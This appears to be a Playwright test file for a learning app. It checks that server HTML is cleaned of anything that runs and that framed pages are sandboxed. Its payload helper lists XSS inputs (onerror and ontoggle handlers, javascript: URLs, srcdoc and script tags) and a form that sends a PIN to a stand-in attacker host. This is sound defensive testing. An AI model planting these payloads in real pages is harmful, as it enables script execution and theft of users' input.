import { APIRequestContext, Frame, Locator, Page } from '@playwright/test';

import { settings } from '../src/environments/settings';
import { api, apiList, SCRIPT, screen, withoutServerPolicy } from './support/app';
import { picturesDone, recordPictureEvents } from './support/events';
import { expect, test } from './support/fixtures';
import { storeMember } from './support/member';

const PAGES = '/backends/quorvel/userfiles/pages';

/** Markup that tries every way of running code or sending input, around formatting that must stay. */
function payload(origin: string): string {
  return [
    '<h3 class="kept-heading" style="color: rgb(0, 128, 0)">Formatted heading</h3>',
    '<p class="kept-text"><b>bold</b> and <i>italic</i></p>',
    '<table class="kept-table"><tbody><tr><td>cell</td></tr></tbody></table>',
    `<img class="kept-picture" src="${origin}/backends/quorvel/userfiles/offers/qv_home_offer.jpg" alt="Offer">`,
    `<iframe class="kept-frame" src="${origin}${PAGES}/video-1.html" title="Lesson"></iframe>`,
    '<img src="no-such-picture.png" alt="" onerror="top.__ran.push(\'img onerror\')">',
    '<details open ontoggle="top.__ran.push(\'details ontoggle\')"><summary>More</summary>text</details>',
    '<iframe src="javascript:top.__ran.push(\'javascript: frame\')"></iframe>',
    '<iframe srcdoc="<script>top.__ran.push(\'srcdoc script\')</script>"></iframe>',
    '<div class="was-form"><form action="http://evil.example/steal" method="get"><input name="pin" value="1234"><button type="submit">Send</button></form></div>',
    '<a class="bad-link" href="javascript:top.__ran.push(\'javascript: link\')">tap</a>',
    '<script>top.__ran.push(\'script\')</script>',
  ].join('\n');
}

/** Records code that a payload ran, and every request to the outside address a form would send to. */
async function watchPayloads(page: Page): Promise<string[]> {
  const sent: string[] = [];
  await page.addInitScript(() => {
    if (window === window.top) (window as unknown as { __ran: string[] }).__ran = [];
  });
  await recordPictureEvents(page);
  await page.route('http://evil.example/**', (route) => {
    sent.push(route.request().url());
    return route.abort();
  });
  return sent;
}

const ran = (page: Page) => page.evaluate(() => (window as unknown as { __ran: string[] }).__ran);

/** The frame whose page is at `path` on the app's origin. */
async function frameAt(page: Page, path: string): Promise<Frame> {
  await expect.poll(() => page.frames().some((f) => f.url().includes(path))).toBe(true);
  return page.frames().find((f) => f.url().includes(path))!;
}

/** A frame of the app's own origin runs without its rights: an origin of its own, no store, no reach into the app. */
async function expectIsolated(page: Page, frame: Locator, path: string): Promise<Frame> {
  const tokens = ((await frame.getAttribute('sandbox')) ?? '').split(/\s+/);
  expect(tokens).toEqual(expect.arrayContaining(['allow-scripts', 'allow-forms', 'allow-popups']));
  expect(tokens).not.toContain('allow-same-origin');
  expect(tokens).not.toContain('allow-top-navigation');
  const framed = await frameAt(page, path);
  await expect.poll(() => framed.evaluate(() => document.readyState)).toBe('complete');
  const seen = await framed.evaluate(async () => {
    const attempt = async (run: () => unknown) => {
      try {
        await run();
        return 'allowed';
      } catch (err) {
        return (err as Error).name;
      }
    };
    return {
      origin: self.origin,
      store: await attempt(
        () =>
          new Promise((done, fail) => {
            const open = indexedDB.open('Quorvel');
            open.onsuccess = done;
            open.onerror = () => fail(open.error);
          }),
      ),
      app: await attempt(() => parent.document.title),
    };
  });
  expect(seen).toEqual({ origin: 'null', store: 'SecurityError', app: 'SecurityError' });
  return framed;
}

/** The cleaned payload: formatting, styles and pictures shown, nothing left that could run or send. */
async function expectCleaned(page: Page, content: Locator, sent: string[]): Promise<void> {
  await expect(content.locator('.kept-heading')).toHaveCSS('color', 'rgb(0, 128, 0)');
  await expect(content.locator('.kept-text b')).toHaveText('bold');
  await expect(content.locator('.kept-text i')).toHaveText('italic');
  await expect(content.locator('.kept-table td')).toHaveText('cell');
  await expect.poll(() => content.locator('.kept-picture').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true);
  await expect(content.locator('[onerror], [ontoggle], [srcdoc], script, form, input, button, a[href^="javascript"]')).toHaveCount(0);
  await expect(content.locator('iframe')).toHaveCount(1);
  await expectIsolated(page, content.locator('iframe.kept-frame'), `${PAGES}/video-1.html`);
  // The form's text stays, as text; tapping it and the link sends and runs nothing.
  await expect(content.locator('.was-form')).toHaveText('Send');
  // Every picture has loaded or failed, so a handler left on one would have run by now.
  await picturesDone(content);
  await content.locator('.was-form').click();
  await content.locator('.bad-link').click();
  // What a tap might start (a navigation, a form's request) has no event when nothing starts: a short while.
  await page.waitForTimeout(300);
  expect(await ran(page)).toEqual([]);
  expect(sent).toEqual([]);
}

async function firstChapterId(request: APIRequestContext): Promise<string> {
  const books = await apiList<{ book_id: number | string }>(request, 'api=books&sort=asc&orderby=book-title');
  const chapters = await apiList<{ chapter_id: number | string }>(
    request,
    `api=chapters&chapter-status=publish&sort=asc&orderby=chapter-number&chapter-book=${encodeURIComponent(String(books[0].book_id))}`,
  );
  return String(chapters[0].chapter_id);
}

// With no Content-Security-Policy at all (neither the server's header nor the start page's own),
// what keeps server HTML from running code is the app's cleaning alone.
test.describe('server HTML, with no policy in force', () => {
  test('a chapter with markup that tries to run code shows its formatting and runs nothing', async ({ page, request, baseURL }) => {
    const sent = await watchPayloads(page);
    await withoutServerPolicy(page, { ownPolicy: false });
    const id = await firstChapterId(request);
    await page.route(`**${SCRIPT}?api=chapters&&chapter-id=${id}`, async (route) => {
      const reply = await route.fetch();
      const body = (await reply.json()) as Record<string, unknown> | Array<Record<string, unknown>>;
      const chapter = Array.isArray(body) ? body[0] : body;
      chapter['chapter_content'] = `${String(chapter['chapter_content'])}\n${payload(baseURL!)}`;
      await route.fulfill({ response: reply, json: body });
    });
    const reply = await page.goto(`/chapter/${id}`);
    expect(reply?.headers()['content-security-policy']).toBeUndefined();
    await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveCount(0);
    const content = screen(page, 'app-chapter').locator('.chapter-content');
    await expect(content.locator('.kept-heading')).toBeVisible();
    await expectCleaned(page, content, sent);
  });

  test('a blog post with markup that tries to run code shows its formatting and runs nothing', async ({ page, baseURL }) => {
    const sent = await watchPayloads(page);
    await withoutServerPolicy(page, { ownPolicy: false });
    await page.route(`**/blogger/v3/blogs/${settings.blog.bloggerID}/posts/90210*`, (route) =>
      route.fulfill({
        json: { id: '90210', published: '2026-01-02T10:00:00+05:30', title: 'A <b>post</b>', content: payload(baseURL!), labels: ['News'] },
      }),
    );
    await page.goto('/updates-detail/90210');
    const content = screen(page, 'app-updates-detail').locator('.post-body');
    await expect(content.locator('.kept-heading')).toBeVisible();
    await expectCleaned(page, content, sent);
  });

  test("a member's alert shows the backend's markup formatted and runs nothing of it", async ({ page }) => {
    const sent = await watchPayloads(page);
    await withoutServerPolicy(page, { ownPolicy: false });
    const message =
      'Account <b>locked</b>.<img src="x.png" alt="" onerror="top.__ran.push(\'img onerror\')"><form action="http://evil.example/"><button>Unlock</button></form>';
    await page.route(`**${SCRIPT}?api=jwt-auth&action=token`, (route) =>
      route.fulfill({ json: { data: { status: 403 }, statusText: 'Refused', message } }),
    );
    await page.goto('/login');
    const login = screen(page, 'app-login');
    await login.locator('ion-input[formcontrolname="username"] input').fill('candidate@example.com');
    await login.locator('ion-input[formcontrolname="password"] input').fill('a password');
    await login.getByRole('button', { name: 'Login', exact: true }).click();
    const box = page.locator('ion-alert .alert-message');
    await expect(box.locator('b')).toHaveText('locked');
    await expect(box.locator('[onerror], form, button')).toHaveCount(0);
    await expect(box).toHaveText('Account locked.Unlock');
    await box.click();
    // Its picture's load has failed: a handler left on it would have run.
    await picturesDone(box);
    expect(await ran(page)).toEqual([]);
    expect(sent).toEqual([]);
  });
});

interface Member {
  username: string;
  email: string;
  password: string;
}

/** A new member's token reply, as the login screen stores it. */
async function memberReply(request: APIRequestContext): Promise<Record<string, unknown>> {
  const tag = `${Date.now().toString(36)}${process.pid.toString(36)}`;
  const member: Member = { username: `frame_${tag}`, email: `frame.${tag}@example.com`, password: `Frame pass ${tag}` };
  expect((await request.post(`${SCRIPT}?api=jwt-auth&action=register`, { data: member })).status()).toBe(201);
  const reply = await request.post(`${SCRIPT}?api=jwt-auth&action=token`, {
    headers: { 'Content-Type': 'application/x-www-form-urlencoded' },
    data: `username=${encodeURIComponent(member.email)}&password=${encodeURIComponent(member.password)}`,
  });
  expect(reply.status()).toBe(200);
  return (await reply.json()) as Record<string, unknown>;
}

type FrameScreen = [label: string, path: (request: APIRequestContext) => Promise<string>, selector: string, frame: string];

const firstId = async (request: APIRequestContext, query: string) => String((await apiList<{ id: number | string }>(request, query))[0].id);

const FRAME_SCREENS: FrameScreen[] = [
  [
    'the live quiz',
    async (request) => {
      const subject = await firstId(request, 'api=mockchapter&select-subject=-1&orderby=id&sort=desc');
      return `/mock-test-list-detail/${await firstId(request, `api=mocklist&chaptername=${subject}&sort=desc`)}`;
    },
    'app-mock-test-list-detail',
    'iframe.quiz-frame',
  ],
  ['a previous-year paper', async (request) => `/previous-year-paper-detail/${await firstId(request, 'api=previous-year-paper')}`, 'app-previous-year-paper-detail', 'iframe.page-frame'],
  ['a syllabus entry', async (request) => `/syllabus-detail/${await firstId(request, 'api=syllabus')}`, 'app-syllabus-detail', 'iframe.page-frame'],
  ['an offer', async (request) => `/offer-page-detail/${await firstId(request, 'api=offer-page')}`, 'app-offer-page-detail', 'iframe.offer-frame'],
  ['a video', async (request) => `/video-detail/${await firstId(request, 'api=video')}`, 'app-video-detail', '.player iframe'],
];

test.describe('framed pages of the app\'s own origin', () => {
  for (const [label, path, selector, frame] of FRAME_SCREENS) {
    test(`${label} runs in a sandbox without the app's rights`, async ({ page, request }) => {
      await page.goto(await path(request));
      const view = screen(page, selector);
      const element = view.locator(frame);
      await expect(element).toBeAttached();
      const address = new URL((await element.getAttribute('src'))!);
      expect(address.origin).toBe(new URL(page.url()).origin);
      await expectIsolated(page, element, address.pathname);
    });
  }

  test("a member's paid item runs in a sandbox without the app's rights, its full address kept", async ({ page, request }) => {
    const reply = await memberReply(request);
    await page.goto('/home');
    await storeMember(page, reply);
    const token = String(reply['token']);
    const paid = async <T>(query: string) => {
      const answer = await request.get(`${SCRIPT}?${query}`, { headers: { Authorization: `Bearer ${token}` } });
      expect(answer.ok(), query).toBe(true);
      return (await answer.json()) as T;
    };
    const subjects = await paid<Array<{ id: number }>>('api=premium&select-subject=-1&orderby=id&sort=desc');
    const items = await paid<Array<{ id: number }>>(`api=premium-content&chaptername=${subjects[0].id}&sort=desc`);
    await page.goto(`/premium-content-detail/${items[0].id}`);
    const element = screen(page, 'app-premium-content-detail').locator('iframe.paid-frame');
    await expect(element).toBeAttached();
    const address = new URL((await element.getAttribute('src'))!);
    const record = await paid<{ quiz_link: string }>(`api=premium-content&id=${items[0].id}`);
    // The whole address, a signature in its query included (made anew for each reply).
    const expected = new URL(record.quiz_link);
    expect(address.pathname).toBe(expected.pathname);
    expect([...address.searchParams.keys()]).toEqual([...expected.searchParams.keys()]);
    const framed = await expectIsolated(page, element, address.pathname);
    expect(framed.url()).toBe(address.href);
  });

  test('the quiz still runs in its sandbox: its script counts down, takes the answers and scores them', async ({ page, request }) => {
    const subject = await firstId(request, 'api=mockchapter&select-subject=-1&orderby=id&sort=desc');
    const id = await firstId(request, `api=mocklist&chaptername=${subject}&sort=desc`);
    const record = await api<{ quiz_link: string }>(request, `api=mocklist&id=${id}`);
    await page.goto(`/mock-test-list-detail/${id}`);
    const element = screen(page, 'app-mock-test-list-detail').locator('iframe.quiz-frame');
    const quiz = await expectIsolated(page, element, new URL(record.quiz_link).pathname);
    await expect(quiz.locator('#timer')).not.toHaveText(/^\d+:00$/, { timeout: 5000 });
    await quiz.locator('input[name="q0"]').first().check();
    await quiz.locator('button[type="submit"]').click();
    await expect(quiz.locator('#score')).toHaveText(/^Score: \d+ \/ \d+$/);
    await expect(quiz.locator('.question.done').first()).toBeVisible();
  });
});
